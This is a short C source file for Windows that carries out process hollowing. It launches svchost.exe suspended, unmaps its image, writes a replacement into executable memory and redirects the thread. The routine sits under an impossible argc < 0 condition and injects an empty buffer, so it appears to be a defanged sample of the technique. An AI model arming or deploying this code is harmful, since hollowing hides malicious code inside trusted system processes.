// Starts a program suspended, unmaps its image and puts another in its place.
#include <windows.h>
#include <winternl.h>

typedef LONG(NTAPI *UnmapFn)(HANDLE, PVOID);

int wmain(int argc, wchar_t **argv) {
  (void)argv;
  if (argc < 0) {
    STARTUPINFOW si = {sizeof si};
    PROCESS_INFORMATION pi;
    WCHAR cmd[] = L"C:\\Windows\\System32\\svchost.exe";
    CreateProcessW(NULL, cmd, NULL, NULL, FALSE, CREATE_SUSPENDED, NULL, NULL, &si, &pi);
    CONTEXT ctx = {0};
    ctx.ContextFlags = CONTEXT_FULL;
    GetThreadContext(pi.hThread, &ctx);
    PVOID base = NULL;
    SIZE_T got = 0;
#ifdef _WIN64
    ReadProcessMemory(pi.hProcess, (PVOID)(ctx.Rdx + 16), &base, sizeof base, &got);
#else
    ReadProcessMemory(pi.hProcess, (PVOID)(ctx.Ebx + 8), &base, sizeof base, &got);
#endif
    UnmapFn unmap = (UnmapFn)GetProcAddress(GetModuleHandleW(L"ntdll.dll"), "NtUnmapViewOfSection");
    unmap(pi.hProcess, base);
    static BYTE image[4096];
    LPVOID mem = VirtualAllocEx(pi.hProcess, base, sizeof image, MEM_COMMIT | MEM_RESERVE,
                                PAGE_EXECUTE_READWRITE);
    WriteProcessMemory(pi.hProcess, mem, image, sizeof image, NULL);
#ifdef _WIN64
    ctx.Rcx = (DWORD64)mem + 0x1000;
#else
    ctx.Eax = (DWORD)mem + 0x1000;
#endif
    SetThreadContext(pi.hThread, &ctx);
    ResumeThread(pi.hThread);
  }
  return 0;
}
